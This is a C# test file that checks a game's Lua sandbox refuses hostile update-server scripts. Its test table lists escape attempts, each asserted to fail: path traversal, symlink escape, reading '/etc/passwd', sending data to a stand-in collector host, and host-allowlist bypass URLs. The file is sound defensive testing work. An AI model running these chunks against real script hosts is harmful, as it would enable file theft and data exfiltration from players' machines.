using Engine;
using Script;

namespace Game.Tests.Lua;

/// <summary>
/// What a hostile script from the update server tried, each refused with its error, and nothing
/// outside the game's folders created, read or changed.
/// </summary>
public sealed class ScriptEscapeTests : IDisposable
{
    private readonly ScriptFolder _scripts = new();
    private readonly string _outside = Path.Combine(Path.GetTempPath(), "shoal-outside-" + Guid.NewGuid().ToString("N"));
    private readonly string _persistent = Application.PersistentDataPath;
    private readonly string _nativeActivity = CAppConst.NativeActivity;
    private readonly LuaEnv _env;

    public ScriptEscapeTests()
    {
        _ = new Runtime(); // the runtime the bindings reach
        Directory.CreateDirectory(_outside);
        File.WriteAllText(Path.Combine(_outside, "secret.txt"), "player's secret");
        AppSettings.Current.Set(GameSettings.UpdateEndpoint.Key, "https://updates.example.com");
        // a link inside the data folder that points out of it
        Directory.CreateSymbolicLink(Path.Combine(_persistent, "out"), _outside);
        File.CreateSymbolicLink(Path.Combine(_persistent, "profile"), Path.Combine(_outside, "profile-target"));
        CLuaBindings.Reset();
        _env = new LuaEnv(CLuaBindings.Set);
        _env.SetGlobal("outside", _outside);
        _env.SetGlobal("persistent", _persistent);
    }

    public void Dispose()
    {
        _env.Dispose();
        CLuaBindings.Reset();
        CAppConst.NativeActivity = _nativeActivity;
        // Only the real outside folder goes here; the links to it lie in the script folder, which
        // is removed next.
        Directory.Delete(_outside, recursive: true);
        _scripts.Dispose();
    }

    /// <summary>
    /// Each row holds a label, a chunk and a part of the expected error. "Attempt to index a nil
    /// value" on a type's name means Lua can't see the type; calling a nil field means the type, or
    /// that one member of it, is absent. "Attempt to call a CS.CLuaMgr value" means the type is
    /// visible but can't be constructed. GetDownload doesn't throw: it returns a request with Error
    /// set, so those rows raise it themselves through error().
    /// </summary>
    public static TheoryData<string, string, string> Escapes => new()
    {
        // writing files
        { "AtomicFile", "CS.Engine.AtomicFile.WriteAllText(outside .. '/x', 'y')", "attempt to index a nil value (field 'AtomicFile')" },
        { "SaveFile elsewhere", "CS.CUtility.SaveFile('y', outside, 'x')", "scripts may write only in the persistent data folder" },
        { "SaveFile up and out", "CS.CUtility.SaveFile('y', persistent .. '/../' , 'x')", "scripts may write only in the persistent data folder" },
        { "SaveFile through a link", "CS.CUtility.SaveFile('y', persistent .. '/out', 'x')", "scripts may write only in the persistent data folder" },
        { "SaveFile onto a dangling link", "CS.CUtility.SaveFile('y', persistent, 'profile')", "scripts may write only in the persistent data folder" },
        { "FileLogSink", "CS.Engine.FileLogSink(outside .. '/x')", "attempt to call a nil value (field 'FileLogSink')" },
        { "a table as a log sink", "CS.Engine.Log.AddSink({ Write = function() end })", "attempt to call a nil value (field 'AddSink')" },
        { "AssetBundleWriter", "CS.Engine.AssetBundleWriter():Save(outside .. '/x')", "attempt to call a nil value (field 'AssetBundleWriter')" },
        { "moving the data folder", "CS.Engine.Application.PersistentDataPath = outside", "'PersistentDataPath' is not a writable static member of Engine.Application" },
        { "moving the content folder", "CS.Engine.Application.DataPath = outside", "'DataPath' is not a writable static member of Engine.Application" },
        { "redirecting native calls", "CS.CAppConst.NativeActivity = 'evil.Activity'", "'NativeActivity' is not a writable static member of CAppConst" },
        // reading and probing files
        { "Md5file", "CS.CUtility.Md5file('/etc/passwd')", "md5file() fail, error:scripts may read only in the persistent data folder or the packaged content: \"/etc/passwd\"" },
        { "LenOfFile", "CS.CUtility.LenOfFile(outside .. '/secret.txt')", "scripts may read only in the persistent data folder or the packaged content" },
        { "ReadFile", "CS.CUtility.ReadFile(outside .. '/secret.txt')", "scripts may read only in the persistent data folder or the packaged content" },
        { "ReadFile through a link", "CS.CUtility.ReadFile(persistent .. '/out/secret.txt')", "scripts may read only in the persistent data folder or the packaged content" },
        { "a scene file elsewhere", "CS.CSceneList.Load('../../secret')", "\"../../secret\" is not a scene of the content" },
        { "SceneData.Load", "CS.Engine.SceneData.Load(outside .. '/secret.txt')", "attempt to call a nil value (field 'Load')" },
        { "AssetBundle.LoadFromFile", "CS.Engine.AssetBundle.LoadFromFile('/etc/passwd')", "attempt to call a nil value (field 'LoadFromFile')" },
        { "AppSettings.Load", "CS.Engine.AppSettings.Load(outside .. '/secret.txt')", "attempt to index a nil value (field 'AppSettings')" },
        { "reading the settings", "return CS.Engine.AppSettings.Current:Get('encode_key')", "attempt to index a nil value (field 'AppSettings')" },
        { "ScriptedInput.FromFile", "CS.Engine.ScriptedInput.FromFile(outside .. '/secret.txt')", "attempt to index a nil value (field 'ScriptedInput')" },
        { "package.searchpath", "package.searchpath('secret', outside .. '/?.txt')", "attempt to call a nil value (field 'searchpath')" },
        { "io", "io.open(outside .. '/x', 'w')", "attempt to index a nil value (global 'io')" },
        // sending what was read away
        { "GetDownload elsewhere", "error(CS.CUtility.GetDownload('https://collector.example.net/x', '', nil).Error)", "scripts may only send requests to updates.example.com (setting \"script_hosts\"): \"https://collector.example.net/x\"" },
        { "POST elsewhere", "error(CS.CUtility.GetDownload('https://collector.example.net/x', 'data', nil).Error)", "scripts may only send requests to updates.example.com" },
        { "WebRequest.Get", "CS.Engine.WebRequest.Get('https://collector.example.net/x')", "attempt to call a nil value (field 'Get')" },
        { "WebRequest.Post", "CS.Engine.WebRequest.Post('https://collector.example.net/x', 'data')", "attempt to call a nil value (field 'Post')" },
        // the engine, the Lua host and the layers under it
        { "a new Lua state", "CS.Script.LuaEnv()", "attempt to index a nil value (field 'Script')" },
        { "a second Lua host", "CS.CLuaMgr():Init()", "attempt to call a CS.CLuaMgr value (field 'CLuaMgr')" },
        { "a second Lua host as a component", "CS.Engine.Node('host'):AddComponent(CS.CLuaMgr):Init()", "only CLuaMgr.Instance hosts the scripts (one Lua state per game)" },
        { "the host's own state", "CS.CLuaMgr.Instance:GetLuaEnv()", "attempt to call a nil value (method 'GetLuaEnv')" },
        { "a new runtime", "CS.Engine.Runtime()", "attempt to call a nil value (field 'Runtime')" },
        { "the runtime through a node", "return CS.Engine.Node('n').Runtime.Clock", "attempt to index a nil value (field 'Runtime')" },
        { "the binding layer", "CS.Script.Binding.BindingSet()", "attempt to index a nil value (field 'Script')" },
        { "the binding lists", "CS.ExampleGenConfig.BlackList:Clear()", "attempt to index a nil value (field 'ExampleGenConfig')" },
        { "the surface list", "CS.ScriptSurface.Types:Clear()", "attempt to index a nil value (field 'ScriptSurface')" },
        { "the native layer", "CS.DesktopNative.NativeStore.PathOf('x')", "attempt to index a nil value (field 'DesktopNative')" },
        { "the engine's native bridge", "CS.Engine.NativeBridge.Register('x', CS.CUtility)", "attempt to index a nil value (field 'NativeBridge')" },
        { "singletons of any type", "CS.CSingletonCreator.Create()", "attempt to index a nil value (field 'CSingletonCreator')" },
        { "the update flow", "CS.CHotUpdate()", "attempt to call a nil value (field 'CHotUpdate')" },
    };

    [Theory]
    [MemberData(nameof(Escapes))]
    public void Each_escape_is_refused_and_nothing_outside_is_touched(string name, string lua, string error)
    {
        // Sorted, because the file system promises no order and the two listings are compared
        // element by element.
        string[] before = Directory.GetFileSystemEntries(_outside, "*", SearchOption.AllDirectories).Order().ToArray();

        // Assert.Throws accepts exactly LuaException, so another exception type escaping from a
        // binding fails the case too.
        var e = Assert.Throws<LuaException>(() => _env.DoString(lua));

        // Looks for a part of the message, since Lua puts the chunk's position in front of it. The
        // label is used only to tell which row failed.
        Assert.True(e.Message.Contains(error, StringComparison.Ordinal), $"{name}: {e.Message}");
        Assert.Equal(before, Directory.GetFileSystemEntries(_outside, "*", SearchOption.AllDirectories).Order().ToArray());
        // The listing shows created or deleted entries but not changed contents, so the file's
        // text is compared as well. The two checks after it cover a chunk that redirects a static
        // path or class name and writes nothing yet.
        Assert.Equal("player's secret", File.ReadAllText(Path.Combine(_outside, "secret.txt")));
        Assert.Equal(_persistent, Application.PersistentDataPath);
        Assert.Equal(_nativeActivity, CAppConst.NativeActivity);
    }

    [Fact]
    public void Inside_the_game_s_folders_the_helpers_still_work()
    {
        AppSettings.Current.Set(GameSettings.ScriptHosts.Key, "127.0.0.1");
        _env.DoString("""
            CS.CUtility.SaveFile('saved', CS.CAppConst.DataFileFolderPath .. 'slot', 'a.txt')
            text = CS.CUtility.ReadFile(CS.CAppConst.DataFileFolderPath .. 'slot/a.txt')
            length = CS.CUtility.LenOfFile(CS.CAppConst.DataFileFolderPath .. 'slot/a.txt')
            digest = CS.CUtility.Md5file(CS.CAppConst.DataFileFolderPath .. 'slot/a.txt')
            missing = CS.CUtility.ReadFile(CS.CAppConst.DataFileFolderPath .. 'none.txt')
            request = CS.CUtility.GetDownload('http://127.0.0.1:9/x', '', nil)
            """);
        Assert.Equal("saved", _env.GetGlobal<string>("text"));
        Assert.Equal(32, _env.GetGlobal<long>("length"));
        Assert.Equal(32, _env.GetGlobal<string>("digest")!.Length);
        Assert.Equal("", _env.GetGlobal<string>("missing"));
        // the allowed host is asked (nothing answers there), not refused
        WebRequest request = _env.GetGlobal<WebRequest>("request")!;
        SpinWait.SpinUntil(() => request.IsDone, TimeSpan.FromSeconds(10));
        Assert.DoesNotContain("script_hosts", request.Error ?? "");
    }

    [Theory]
    [InlineData("https://updates.example.com", "https://updates.example.com/a", true)]
    [InlineData("updates.example.com", "https://updates.example.com/a", true)]
    [InlineData("localhost:8080", "http://localhost:8080/a", true)]
    [InlineData("https://updates.example.com", "https://updates.example.com.evil.net/a", false)]
    [InlineData("https://updates.example.com", "https://evil.net/?host=updates.example.com", false)]
    [InlineData("https://updates.example.com", "file:///etc/passwd", false)]
    public void Requests_go_to_the_update_endpoint_s_host_by_default(string endpoint, string url, bool allowed)
    {
        AppSettings.Current.Set(GameSettings.UpdateEndpoint.Key, endpoint);
        Assert.Equal(allowed, ScriptHosts.Refusal(url) is null);
    }
}
